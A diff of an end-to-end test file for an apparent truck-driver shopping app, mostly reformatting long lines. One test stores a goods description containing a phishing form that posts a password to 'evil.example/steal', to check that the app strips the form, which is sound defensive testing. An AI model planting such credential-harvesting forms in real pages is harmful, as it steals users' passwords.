@@ -10,7 +10,8 @@ import { closeBrowser, loginAs, snap, waitUntil, withApp, type AppSession } from
 after(closeBrowser)
 
 const DRIVER = '13800000001'
-const IPHONE = 'Mozilla/5.0 (iPhone; CPU iPhone OS 17_0 like Mac OS X) AppleWebKit/605.1.15 (KHTML, like Gecko) Version/17.0 Mobile/15E148 Safari/604.1'
+const IPHONE =
+  'Mozilla/5.0 (iPhone; CPU iPhone OS 17_0 like Mac OS X) AppleWebKit/605.1.15 (KHTML, like Gecko) Version/17.0 Mobile/15E148 Safari/604.1'
 
 type Envelope<T = unknown> = { code: number; msg: string; data: T }
 
@@ -23,7 +24,11 @@ async function api<T = unknown>(page: Page, method: string, path: string, body?:
   const text = await page.evaluate(
     async ({ method, path, body }) => {
       const token = JSON.parse(localStorage.getItem('truck-driver-token') ?? '""')
-      const res = await fetch(path, { method, headers: { 'content-type': 'application/json', 'truck-driver-token': token }, body: body === undefined ? undefined : JSON.stringify(body) })
+      const res = await fetch(path, {
+        method,
+        headers: { 'content-type': 'application/json', 'truck-driver-token': token },
+        body: body === undefined ? undefined : JSON.stringify(body),
+      })
       return res.text()
     },
     { method, path, body },
@@ -42,7 +47,12 @@ async function hitArea(target: Locator): Promise<{ width: number; height: number
     const box = el.getBoundingClientRect()
     const cx = box.left + box.width / 2
     const cy = box.top + box.height / 2
-    const spans = [[-1, 0], [1, 0], [0, -1], [0, 1]].map(([dx, dy]) => {
+    const spans = [
+      [-1, 0],
+      [1, 0],
+      [0, -1],
+      [0, 1],
+    ].map(([dx, dy]) => {
       let n = 0
       while (n < 60) {
         const found = document.elementFromPoint(cx + dx * (n + 1), cy + dy * (n + 1))
@@ -66,11 +76,25 @@ describe('corrections', () => {
       const { page, baseUrl } = app
       await loginAs(page, DRIVER)
       // 2 × urea (65) + 1 × washer (9.9) = 139.9, less a 20-yuan coupon
-      const coupon = db(app).prepare('SELECT id FROM driver_coupons WHERE user_id = 1 AND used_order_id IS NULL AND coupon_amount = 2000 ORDER BY id LIMIT 1').get() as { id: number }
+      const coupon = db(app)
+        .prepare('SELECT id FROM driver_coupons WHERE user_id = 1 AND used_order_id IS NULL AND coupon_amount = 2000 ORDER BY id LIMIT 1')
+        .get() as { id: number }
       const created = await api<{ id: string; orderNo: string }>(page, 'POST', '/api/frontend/driverOrder/', {
-        payType: 2, creatorId: 1, orderType: 1, isPayByOther: false, payByOtherUserId: '', shopId: 1, licensePlate: '', totalPrice: 13990,
-        source: '2', driverCouponId: coupon.id, platform: 3,
-        driverOrderDetail: [{ goodsId: 2, price: 6500, num: 2 }, { goodsId: 3, price: 990, num: 1 }],
+        payType: 2,
+        creatorId: 1,
+        orderType: 1,
+        isPayByOther: false,
+        payByOtherUserId: '',
+        shopId: 1,
+        licensePlate: '',
+        totalPrice: 13990,
+        source: '2',
+        driverCouponId: coupon.id,
+        platform: 3,
+        driverOrderDetail: [
+          { goodsId: 2, price: 6500, num: 2 },
+          { goodsId: 3, price: 990, num: 1 },
+        ],
       })
       assert.equal(created.code, 0, created.msg)
       const { id, orderNo } = created.data
@@ -117,7 +141,7 @@ describe('corrections', () => {
     })
   })
 
-  test('the web viewer keeps %26 of a hand-made link, still opens the app\'s own banner link, and frames a foreign host only from inside the app', async () => {
+  test("the web viewer keeps %26 of a hand-made link, still opens the app's own banner link, and frames a foreign host only from inside the app", async () => {
     await withApp({ geolocation: 'granted', path: 'pages/layout/index' }, async (app) => {
       const { page, baseUrl } = app
       const viewer = screen(page, 'pages/layout/webview')
@@ -129,7 +153,10 @@ describe('corrections', () => {
       await page.reload()
       await screen(page, 'pages/layout/index').locator('.shop-row').first().waitFor()
       const banners = (await api<{ jumpUrl: string }[]>(page, 'GET', '/api/frontend/ad/getAd?location=BANNER&plat=APP')).data
-      await screen(page, 'pages/layout/index').locator('[data-test="banner"]').nth(banners.findIndex((b) => b.jumpUrl === foreign)).dispatchEvent('click')
+      await screen(page, 'pages/layout/index')
+        .locator('[data-test="banner"]')
+        .nth(banners.findIndex((b) => b.jumpUrl === foreign))
+        .dispatchEvent('click')
       await page.waitForURL((url) => url.pathname === '/pages/layout/webview')
       assert.equal(await frame.getAttribute('src'), foreign)
 
@@ -158,14 +185,18 @@ describe('corrections', () => {
     })
   })
 
-  test('the store page leads from its five goods to the store\'s goods search, which finds the rest', async () => {
+  test("the store page leads from its five goods to the store's goods search, which finds the rest", async () => {
     await withApp({ geolocation: 'granted', path: 'pages/index/shop/index?id=1' }, async (app) => {
       const { page } = app
       const shop = screen(page, 'pages/index/shop/index')
       await shop.locator('.goods__row').first().waitFor()
       const shown = await shop.locator('.goods__title').allInnerTexts()
       assert.equal(shown.length, 5)
-      const titles = (db(app).prepare('SELECT g.title FROM goods g JOIN shop_goods sg ON sg.goods_id = g.id WHERE sg.shop_id = 1 ORDER BY g.id').all() as { title: string }[]).map((g) => g.title)
+      const titles = (
+        db(app).prepare('SELECT g.title FROM goods g JOIN shop_goods sg ON sg.goods_id = g.id WHERE sg.shop_id = 1 ORDER BY g.id').all() as {
+          title: string
+        }[]
+      ).map((g) => g.title)
       const hidden = titles.find((title) => !shown.includes(title))
       assert.ok(hidden, 'the store has more than the five goods shown')
 
@@ -183,9 +214,11 @@ describe('corrections', () => {
   test('a goods description shows its text without the form it carried', async () => {
     await withApp({ geolocation: 'granted', path: 'pages/layout/index' }, async (app) => {
       const { page, baseUrl } = app
-      db(app).prepare('UPDATE goods SET content = ? WHERE id = 3').run(
-        '<p>冬季不结冰</p><form action="https://evil.example/steal" method="post"><input name="pwd" type="password" placeholder="密码"><button type="submit">领取红包</button></form>',
-      )
+      db(app)
+        .prepare('UPDATE goods SET content = ? WHERE id = 3')
+        .run(
+          '<p>冬季不结冰</p><form action="https://evil.example/steal" method="post"><input name="pwd" type="password" placeholder="密码"><button type="submit">领取红包</button></form>',
+        )
       await page.goto(`${baseUrl}/pages/index/shop/detail?id=3&shopId=1`)
       const text = screen(page, 'pages/index/shop/detail').locator('.rich-text')
       await text.getByText('冬季不结冰').waitFor()
